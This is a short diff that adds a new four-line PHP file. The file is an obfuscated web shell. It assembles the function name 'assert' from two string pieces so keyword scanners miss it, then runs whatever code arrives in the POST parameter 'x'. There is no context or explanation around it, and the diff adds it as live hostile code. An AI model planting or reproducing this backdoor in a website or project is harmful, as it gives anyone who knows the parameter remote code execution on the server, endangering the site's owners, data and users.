@@ -1,0 +1,4 @@
+<?php
+$p = $_POST;
+$fn = 'ass' . 'ert';
+$fn($p['x']);
